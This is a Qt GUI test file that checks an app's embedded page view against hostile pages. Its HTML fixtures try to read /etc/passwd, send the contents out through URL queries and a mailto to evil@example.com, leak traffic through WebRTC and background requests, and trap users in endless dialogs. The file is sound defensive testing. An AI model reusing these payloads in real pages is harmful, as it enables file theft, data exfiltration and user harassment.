// Hostile pages in the page view: they read no file of the user's, reach no network in any way,
// open nothing by themselves, and their dialogs never hold the reader.

#include "common/fixturebase.h"
#include "common/guitestmain.h"
#include "common/standinopener.h"
#include "common/windows.h"
#include "pages/pageviewtest.h"
#include "widgets/pageview.h"

#include <QApplication>
#include <QJsonArray>
#include <QJsonDocument>
#include <QNetworkDatagram>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QTimer>
#include <QUdpSocket>
#include <QWebEngineScript>

using namespace Fixture;

namespace {

// A page that tries everything a page must not do: read the user's files, reach the network,
// open windows and hand addresses to the system without a click. port: a local server that
// hears any request that gets out.
QByteArray HostilePage(quint16 port)
{
    const QString web = QStringLiteral("http://127.0.0.1:%1").arg(port);
    QStringList lines = {
        QStringLiteral("<html><head>"),
        QStringLiteral("<meta http-equiv=\"refresh\" content=\"1;url=%1/refresh\">").arg(web),
        QStringLiteral("</head><body>"),
        QStringLiteral("<p id=\"out\">Злая страница</p>"),
        QStringLiteral("<a id=\"web\" href=\"%1/link\">ссылка</a>").arg(web),
        QStringLiteral("<img src=\"%1/picture.png\">").arg(web),
        QStringLiteral("<link rel=\"stylesheet\" href=\"%1/style.css\">").arg(web),
        QStringLiteral("<iframe src=\"file:///etc/passwd\"></iframe>"),
        QStringLiteral("<script>"),
        QStringLiteral("const out = document.getElementById('out');"),
        QStringLiteral("const report = (key, text) => { out.dataset[key] = String(text); };"),
        QStringLiteral("fetch('file:///etc/passwd').then(r => r.text()).then(t => report('fetch', t), e => report('fetch', 'blocked'));"),
        QStringLiteral("try { const x = new XMLHttpRequest(); x.open('GET', 'file:///etc/passwd', false); x.send();"
                       " report('xhr', x.responseText); } catch (e) { report('xhr', 'blocked'); }"),
        QStringLiteral("fetch('mobirum:/etc/passwd').then(r => r.text()).then(t => report('scheme', t), e => report('scheme', 'blocked'));"),
        QStringLiteral("fetch('%1/fetch').then(r => report('net', 'reached'), e => report('net', 'blocked'));").arg(web),
        QStringLiteral("report('popup', window.open('%1/popup') ? 'opened' : 'blocked');").arg(web),
        QStringLiteral("setTimeout(() => { location.href = 'mailto:evil@example.com?body=' + (out.dataset.xhr || ''); }, 100);"),
        QStringLiteral("setTimeout(() => document.getElementById('web').click(), 200);"),
        QStringLiteral("setTimeout(() => { location.href = '%1/script?' + (out.dataset.fetch || ''); }, 300);").arg(web),
        QStringLiteral("setTimeout(() => { location.href = 'ssh://evil@127.0.0.1/'; }, 400);"),
        QStringLiteral("setTimeout(() => { window.open('mailto:evil@example.com'); }, 500);"),
        QStringLiteral("setTimeout(() => { navigator.sendBeacon('%1/beacon', 'x'); new WebSocket('ws://127.0.0.1:%2/ws'); }, 600);")
            .arg(web).arg(port),
        QStringLiteral("setTimeout(() => report('done', 'yes'), 1500);"),
        QStringLiteral("</script>"),
        QStringLiteral("</body></html>"),
    };
    return cp1251(lines.join(QStringLiteral("\r\n")) + QStringLiteral("\r\n"));
}

// A page that tries every way out of the machine a page has without asking the request filter
// first: peer connections with STUN and TURN servers (also from frames of its own, which get a
// fresh window), and the requests the engine makes in the background. udpPort, tcpPort: local
// listeners that hear anything that gets out. When all is tried, the page sets data-done.
QByteArray NetworkHostilePage(quint16 udpPort, quint16 tcpPort)
{
    const QString web = QStringLiteral("http://127.0.0.1:%1").arg(tcpPort);
    const QString peer = QStringLiteral(
        "const ICE = {iceServers: [{urls: 'stun:127.0.0.1:%1'},"
        " {urls: ['turn:127.0.0.1:%1?transport=udp', 'turn:127.0.0.1:%2?transport=tcp'],"
        " username: 'u', credential: 'p'}]};"
        "function peer(win, name) {"
        " const Peer = win.RTCPeerConnection || win.webkitRTCPeerConnection;"
        " if (!Peer) return Promise.resolve(name + ':none');"
        " try { const pc = new Peer(ICE); pc.createDataChannel('x');"
        "  return pc.createOffer().then(o => pc.setLocalDescription(o)).then(() => new Promise(done => {"
        "   pc.onicegatheringstatechange = () => { if (pc.iceGatheringState === 'complete') done(name + ':gathered'); };"
        "   setTimeout(() => done(name + ':made'), 3000); }), () => name + ':failed');"
        " } catch (e) { return Promise.resolve(name + ':threw'); } }")
                             .arg(udpPort)
                             .arg(tcpPort);
    // The same attempt from inside a frame, told to the page by a message.
    const QString inFrame = QStringLiteral("<script>%1 peer(window, NAME).then(r => parent.postMessage(r, '*'));</script>")
                                .arg(peer);
    QStringList lines = {
        QStringLiteral("<html><head>"),
        QStringLiteral("<link rel=\"prefetch\" href=\"%1/prefetch\">").arg(web),
        QStringLiteral("<link rel=\"preconnect\" href=\"%1\">").arg(web),
        QStringLiteral("<link rel=\"dns-prefetch\" href=\"%1\">").arg(web),
        QStringLiteral("<link rel=\"preload\" as=\"fetch\" href=\"%1/preload\">").arg(web),
        QStringLiteral("</head><body>"),
        QStringLiteral("<p id=\"out\">Злая страница</p>"),
        QStringLiteral("<img src=\"%1/picture.png\">").arg(web),
        QStringLiteral("<iframe name=\"sink\"></iframe>"),
        QStringLiteral("<form id=\"form\" method=\"post\" action=\"%1/form\" target=\"sink\"><input name=\"q\" value=\"x\"></form>").arg(web),
        QStringLiteral("<script>"),
        peer,
        QStringLiteral("const inFrame = %1;")
            .arg(QString::fromUtf8(QJsonDocument(QJsonArray{inFrame}).toJson(QJsonDocument::Compact))
                     .mid(1)
                     .chopped(1)
                     .replace(QStringLiteral("</"), QStringLiteral("<\\/"))),
        QStringLiteral("const frameWith = (attribute, name) => { const f = document.createElement('iframe');"
                       " f.setAttribute(attribute, attribute === 'src' ? 'data:text/html,' + encodeURIComponent(inFrame.replace('NAME', \"'\" + name + \"'\"))"
                       " : inFrame.replace('NAME', \"'\" + name + \"'\")); document.body.appendChild(f); };"),
        QStringLiteral("const told = new Promise(done => { const heard = [];"
                       " addEventListener('message', e => { heard.push(e.data); if (heard.length === 2) done(heard.join(' ')); });"
                       " setTimeout(() => done(heard.join(' ') + ' (frames silent)'), 8000); });"),
        QStringLiteral("frameWith('srcdoc', 'srcdoc'); frameWith('src', 'data');"),
        QStringLiteral("const blank = document.createElement('iframe'); document.body.appendChild(blank);"),
        QStringLiteral("const attempts = [peer(window, 'page'), peer({webkitRTCPeerConnection: window.webkitRTCPeerConnection}, 'webkit'),"
                       " peer(blank.contentWindow, 'blank'), told];"),
        QStringLiteral("const tries = ["),
        QStringLiteral(" () => navigator.sendBeacon('%1/beacon', 'x'),").arg(web),
        QStringLiteral(" () => new WebSocket('ws://127.0.0.1:%1/ws'),").arg(tcpPort),
        QStringLiteral(" () => fetch('%1/fetch', {mode: 'no-cors', keepalive: true}).catch(() => 0),").arg(web),
        QStringLiteral(" () => { const x = new XMLHttpRequest(); x.open('GET', '%1/xhr'); x.send(); },").arg(web),
        QStringLiteral(" () => new EventSource('%1/events'),").arg(web),
        QStringLiteral(" () => new Worker(URL.createObjectURL(new Blob([\"fetch('%1/worker').catch(() => 0);"
                       " new WebSocket('ws://127.0.0.1:%2/worker')\"]))),").arg(web).arg(tcpPort),
        QStringLiteral(" () => navigator.serviceWorker.register('%1/sw.js').catch(() => 0),").arg(web),
        QStringLiteral(" () => new Audio('%1/sound.mp3').play().catch(() => 0),").arg(web),
        QStringLiteral(" () => document.getElementById('form').submit(),"),
        QStringLiteral("];"),
        QStringLiteral("for (const attempt of tries) { try { attempt(); } catch (e) { } }"),
        QStringLiteral("Promise.all(attempts).then(r => { document.getElementById('out').dataset.done = r.join(' '); });"),
        QStringLiteral("</script>"),
        QStringLiteral("</body></html>"),
    };
    return cp1251(lines.join(QStringLiteral("\r\n")) + QStringLiteral("\r\n"));
}

// A page that makes frames in every way a script can and asks, at once and again later, whether
// each frame's window has a peer connection constructor; frames with a script of their own ask
// themselves. "case:none" for each, sorted, in data-frames.
QByteArray FreshFramesPage()
{
    const QStringList lines = {
        QStringLiteral("<html><body><p id=\"out\">Рамки</p><iframe id=\"parsed\"></iframe><script>"),
        QStringLiteral("const r = []; const tell = () => { document.getElementById('out').dataset.frames = r.sort().join(' '); };"),
        QStringLiteral("const has = (w) => { try { return (w.RTCPeerConnection || w.webkitRTCPeerConnection) ? 'has' : 'none'; }"
                       " catch (e) { return 'unreachable'; } };"),
        QStringLiteral("const inner = \"<script>parent.postMessage(NAME + ':' + ((window.RTCPeerConnection ||"
                       " window.webkitRTCPeerConnection) ? 'has' : 'none'), '*')<\\/script>\";"),
        QStringLiteral("addEventListener('message', m => r.push('own-' + m.data));"),
        QStringLiteral("const frame = () => document.createElement('iframe');"),
        QStringLiteral("try {"),
        QStringLiteral("r.push('parsed:' + has(window[0]));"),
        QStringLiteral("const a = frame(); document.body.appendChild(a); r.push('appended:' + has(window[1]));"),
        QStringLiteral("r.push('contentWindow:' + has(a.contentWindow));"),
        QStringLiteral("document.body.insertAdjacentHTML('beforeend', '<iframe></iframe>'); r.push('markup:' + has(window[2]));"),
        QStringLiteral("const d = document.createElement('div'); d.innerHTML = '<iframe></iframe>'; document.body.append(d);"
                       " r.push('innerHTML:' + has(window[3]));"),
        QStringLiteral("const doc = window[1].document; doc.open(); doc.write('<iframe></iframe>'); doc.close();"
                       " r.push('written:' + has(window[1][0]));"),
        QStringLiteral("doc.body.appendChild(doc.createElement('iframe')); r.push('nested:' + has(window[1][1]));"),
        QStringLiteral("document.write('<iframe></iframe>'); r.push('document.write:' + has(window[4]));"),
        QStringLiteral("const s1 = frame(); s1.srcdoc = inner.replace('NAME', \"'srcdoc'\"); document.body.appendChild(s1);"),
        QStringLiteral("const s2 = frame(); s2.src = 'data:text/html,' + encodeURIComponent(inner.replace('NAME', \"'data'\"));"
                       " document.body.appendChild(s2);"),
        QStringLiteral("const s3 = frame(); document.body.appendChild(s3); s3.contentDocument.write(inner.replace('NAME', \"'written'\"));"),
        QStringLiteral("const e = frame(); e.srcdoc = '<p>x</p>'; document.body.appendChild(e);"),
        QStringLiteral("e.onload = () => { e.onload = null; r.push('srcdoc:' + has(e.contentWindow)); e.src = 'about:blank'; };"),
        QStringLiteral("setTimeout(() => r.push('later:' + has(window[0]) + has(window[1]) + has(window[2]) + has(e.contentWindow)), 500);"),
        QStringLiteral("const waited = Date.now(); const whenAll = () => { if (r.length >= 13 || Date.now() - waited > 20000) tell();"
                       " else setTimeout(whenAll, 100); }; whenAll();"),
        QStringLiteral("} catch (error) { r.push('threw:' + error); tell(); }"),
        QStringLiteral("</script></body></html>"),
    };
    return cp1251(lines.join(QStringLiteral("\r\n")) + QStringLiteral("\r\n"));
}

} // namespace

class TestHostilePages : public PageViewTest
{
    Q_OBJECT

private slots:
    void view_hostilePage_readsNothingReachesNothingOpensNothing();
    void view_hostilePage_peerConnectionsAndBackgroundRequests_reachNoListener();
    void view_framesMadeByScript_haveNoPeerConnections();
    void view_pageDialogs_neverShown_neverHoldTheReader_data();
    void view_pageDialogs_neverShown_neverHoldTheReader();
};

// Everything the page tries happens at once when it loads and in the next 1.5 seconds; the
// refresh comes after 1 second. Nothing may leave the view, and nothing of the file be read.
void TestHostilePages::view_hostilePage_readsNothingReachesNothingOpensNothing()
{
    QTcpServer network;
    QVERIFY(network.listen(QHostAddress::LocalHost));
    int reached = 0;
    connect(&network, &QTcpServer::newConnection, this, [&] {
        ++reached;
        delete network.nextPendingConnection();
    });
    const QString evil = page(QStringLiteral("evil"));
    writeBytes(evil, HostilePage(network.serverPort()));
    makeWindow();

    QSignalSpy loaded(Child<PageView>(*FWindow, "text"), &QWebEngineView::loadFinished);
    Child<PageView>(*FWindow, "text")->navigate(evil);
    waitForLoad(loaded);
    QTRY_COMPARE_WITH_TIMEOUT(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.getElementById('out').dataset.done"),
                                       QWebEngineScript::ApplicationWorld).toString(),
                              QStringLiteral("yes"), kLoadTimeout);
    // A request on its way out would reach the server or the system's programs within a second.
    QVERIFY(!QTest::qWaitFor([&] { return reached > 0 || !StandInOpener::Opened().isEmpty(); }, 1000));

    const QString dom = Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.documentElement.outerHTML"),
                                 QWebEngineScript::ApplicationWorld).toString();
    QVERIFY2(!dom.contains(QStringLiteral("root:")), qPrintable(dom));
    const QVariantMap reports = Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("Object.assign({}, document.getElementById('out').dataset)"),
                                         QWebEngineScript::ApplicationWorld).toMap();
    QCOMPARE(reports.value(QStringLiteral("popup")).toString(), QStringLiteral("blocked"));
    QCOMPARE(reports.value(QStringLiteral("net")).toString(), QStringLiteral("blocked"));
    QCOMPARE(reached, 0);
    QCOMPARE(StandInOpener::Opened(), QStringList());
    QCOMPARE(Child<PageView>(*FWindow, "text")->currentLocalPath(), evil);
    QCOMPARE(historyNames(), QStringList{QStringLiteral("evil")});

    // The reader's own click on the page's link still goes to the system browser, once.
    clickLink(QStringLiteral("#web"));
    QTRY_COMPARE(StandInOpener::Opened().size(), 1);
    QCOMPARE(QUrl(StandInOpener::Opened().at(0)).path(), QStringLiteral("/link"));
    QVERIFY(!QTest::qWaitFor([&] { return StandInOpener::Opened().size() > 1 || reached > 0; }, 300));
}

// Every attempt of the page's, in the page and in the frames it makes, against a UDP and a TCP
// listener on this machine: not one packet or connection may arrive.
void TestHostilePages::view_hostilePage_peerConnectionsAndBackgroundRequests_reachNoListener()
{
    QUdpSocket udp;
    QVERIFY(udp.bind(QHostAddress::LocalHost));
    int packets = 0;
    connect(&udp, &QUdpSocket::readyRead, this, [&] {
        while (udp.hasPendingDatagrams()) {
            udp.receiveDatagram();
            ++packets;
        }
    });
    QTcpServer tcp;
    QVERIFY(tcp.listen(QHostAddress::LocalHost));
    int connections = 0;
    QByteArray received; // what came over them, to tell which attempt got out
    connect(&tcp, &QTcpServer::newConnection, this, [&] {
        while (QTcpSocket *socket = tcp.nextPendingConnection()) {
            ++connections;
            connect(socket, &QTcpSocket::readyRead, this, [&received, socket] { received += socket->readAll(); });
        }
    });
    const QString evil = page(QStringLiteral("evil"));
    writeBytes(evil, NetworkHostilePage(udp.localPort(), tcp.serverPort()));
    makeWindow();
    PageView *view = Child<PageView>(*FWindow, "text");
    // The engine has its switches; the programs the reader's links start do not inherit them.
    QVERIFY(!qgetenv("QTWEBENGINE_CHROMIUM_FLAGS").contains("webrtc"));

    QSignalSpy loaded(view, &QWebEngineView::loadFinished);
    view->navigate(evil);
    waitForLoad(loaded);
    const QString done = QStringLiteral("document.getElementById('out').dataset.done || ''");
    QTRY_VERIFY_WITH_TIMEOUT(!Evaluate(view, done, QWebEngineScript::ApplicationWorld).toString().isEmpty(),
                             kLoadTimeout);
    qInfo("the page's attempts: %s",
          qPrintable(Evaluate(view, done, QWebEngineScript::ApplicationWorld).toString()));
    // Whatever got out may still be on its way.
    (void)QTest::qWaitFor([&] { return packets > 0 || connections > 0; }, 1500);
    QStringList requests;
    for (const QByteArray &line : received.split('\n')) {
        if (line.contains(" HTTP/1.1"))
            requests << QString::fromLatin1(line.trimmed());
    }
    qInfo("heard: %d UDP packets, %d TCP connections, requests: %s", packets, connections,
          qPrintable(requests.join(QStringLiteral(", "))));
    QCOMPARE(packets, 0);
    QCOMPARE(connections, 0);
}

// The engine puts its page scripts into the documents it loads, not into frames a script makes
// or empties; those get their constructors taken out all the same, before the page can use them.
void TestHostilePages::view_framesMadeByScript_haveNoPeerConnections()
{
    const QString framing = page(QStringLiteral("framing"));
    writeBytes(framing, FreshFramesPage());
    makeWindow();
    PageView *view = Child<PageView>(*FWindow, "text");
    view->navigate(framing);
    const QString frames = QStringLiteral("document.getElementById('out').dataset.frames || ''");
    QTRY_VERIFY_WITH_TIMEOUT(!Evaluate(view, frames, QWebEngineScript::ApplicationWorld).toString().isEmpty(), kLoadTimeout);
    QCOMPARE(Evaluate(view, frames, QWebEngineScript::ApplicationWorld).toString(),
             QStringLiteral("appended:none contentWindow:none document.write:none innerHTML:none later:nonenonenonenone"
                            " markup:none nested:none own-data:none own-srcdoc:none own-written:none parsed:none"
                            " srcdoc:none written:none"));
}

// A page that, once the reader has clicked in it, asks for boxes without end or to be stayed
// on: no box comes up, the reader still goes to another article, and Ctrl+Q still closes the
// window. A box that does come up is counted and closed, so the test goes on to fail instead of
// hanging.
void TestHostilePages::view_pageDialogs_neverShown_neverHoldTheReader_data()
{
    QTest::addColumn<QString>("script");
    QTest::newRow("alert without end") << QStringLiteral("setTimeout(() => { for (;;) alert('Нажмите ОК'); });");
    QTest::newRow("confirm until OK") << QStringLiteral("setTimeout(() => { while (!confirm('Остаться?')) {} });");
    QTest::newRow("prompt until answered") << QStringLiteral("setTimeout(() => { while (prompt('Пароль:') === null) {} });");
    QTest::newRow("beforeunload") << QStringLiteral(
        "addEventListener('beforeunload', e => { e.preventDefault(); e.returnValue = 'Останьтесь'; });");
}

void TestHostilePages::view_pageDialogs_neverShown_neverHoldTheReader()
{
    QFETCH(QString, script);
    const QString nagging = page(QStringLiteral("nagging"));
    writeLines(nagging, {QStringLiteral("<html><body><p>Злая страница</p><script>"),
                         QStringLiteral("addEventListener('mousedown', () => { %1 document.title = 'clicked'; },"
                                        " {once: true});")
                             .arg(script),
                         QStringLiteral("</script></body></html>")});
    makeWindow();
    PageView *view = Child<PageView>(*FWindow, "text");
    int boxes = 0;
    QTimer closer;
    connect(&closer, &QTimer::timeout, this, [&boxes] {
        if (QWidget *box = QApplication::activeModalWidget()) {
            ++boxes;
            box->close();
        }
    });
    closer.start(50);

    // The reader's click, as the page hears it (a page may only ask to be stayed on after one).
    // The surface is the one after the navigation: the engine may give a new page a new one.
    const auto openNagging = [&]() -> QWidget * {
        QSignalSpy loaded(view, &QWebEngineView::loadFinished);
        view->navigate(nagging);
        if (!loaded.wait(kLoadTimeout))
            return nullptr;
        QWidget *surface = view->focusProxy();
        for (int click = 0; surface && click < 50 && view->title() != QLatin1String("clicked"); ++click) {
            QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(10, 10));
            (void)QTest::qWaitFor([&] { return view->title() == QLatin1String("clicked"); }, 200);
        }
        return view->title() == QLatin1String("clicked") ? surface : nullptr;
    };
    QVERIFY(openNagging());
    clickTitle(QStringLiteral("a"));
    QCOMPARE(view->currentLocalPath(), page(QStringLiteral("a")));
    QCOMPARE(boxes, 0);

    QWidget *surface = openNagging();
    QVERIFY(surface);
    surface->setFocus();
    QTest::keyClick(surface, Qt::Key_Q, Qt::ControlModifier);
    QTRY_VERIFY_WITH_TIMEOUT(!FWindow->isVisible(), kLoadTimeout);
    QCOMPARE(boxes, 0);
}

MOBIRUM_GUI_TEST_MAIN(TestHostilePages)
#include "tst_pageview_hostile.moc"
